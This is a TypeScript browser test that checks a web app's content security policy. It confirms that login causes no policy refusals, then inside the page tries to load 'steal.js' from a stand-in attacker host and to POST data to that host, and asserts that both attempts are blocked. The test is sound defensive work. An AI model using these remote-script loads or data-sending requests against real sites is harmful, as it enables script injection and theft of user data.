/*
 * Checks the app's content security policy from both sides: start and login must cause no refusal,
 * while a script and a request to another origin must be refused. A listener in the page collects
 * refusals in a list on `window`, which the test reads after login and again after the two
 * attempts.
 */
import type { Page } from 'playwright-core'
import { expect, test } from 'vitest'
import { seedMerchant } from '@dev/platform/seed'
import { logInToHome, useApp, visibleByTestId } from './browser'
import { returning } from './presets'

const app = useApp()
const seller = seedMerchant('seller')

/** The policy's refusals in the page, recorded from before the app's first script. */
async function watchViolations(page: Page): Promise<void> {
  // An init script runs in every new document ahead of the page's own scripts, so each full load
  // starts an empty list.
  await page.addInitScript(() => {
    const seen: string[] = []
    ;(window as unknown as { violations: string[] }).violations = seen
    document.addEventListener('securitypolicyviolation', (event) => {
      seen.push(`${event.effectiveDirective} ${event.blockedURI}`)
    })
  })
}

const violations = (page: Page) =>
  page.evaluate(() => (window as unknown as { violations: string[] }).violations)

test('the app runs under its policy, which refuses a script and a request of another origin', async () => {
  const { page } = await app.open({
    path: '/login',
    storage: returning,
    // `openApp` awaits this before it loads the app's address, so refusals during the start are
    // recorded too.
    beforeStart: (_session, p) => watchViolations(p),
  })
  await visibleByTestId(page, 'login-view').waitFor({ state: 'visible' })
  await logInToHome(page, seller.phone)
  // `logInToHome` has already required the home route; this wait just gives the view time to
  // appear, and a timeout does not fail the test.
  await visibleByTestId(page, 'home-view')
    .waitFor({ state: 'visible' })
    .catch(() => {})
  expect(await violations(page)).toEqual([])

  const policy = await page.evaluate(
    () => document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content') ?? '',
  )
  expect(policy).toContain("script-src 'self'")

  const outcome = await page.evaluate(async () => {
    const script = document.createElement('script')
    script.src = 'http://evil.example/steal.js'
    const loaded = new Promise<string>((resolve) => {
      script.onload = () => resolve('loaded')
      script.onerror = () => resolve('refused')
    })
    document.head.appendChild(script)
    let request = 'sent'
    try {
      await fetch('http://evil.example/collect', { method: 'POST', body: 'x' })
    } catch {
      request = 'refused'
    }
    return { script: await loaded, request }
  })
  expect(outcome).toEqual({ script: 'refused', request: 'refused' })
  // A failed connection would also give "refused" twice, so the recorded directives are what tie
  // both outcomes to the policy. Their order is free.
  expect(await violations(page)).toEqual(
    expect.arrayContaining([
      expect.stringMatching(/^script-src-elem http:\/\/evil\.example/),
      expect.stringMatching(/^connect-src http:\/\/evil\.example/),
    ]),
  )
})
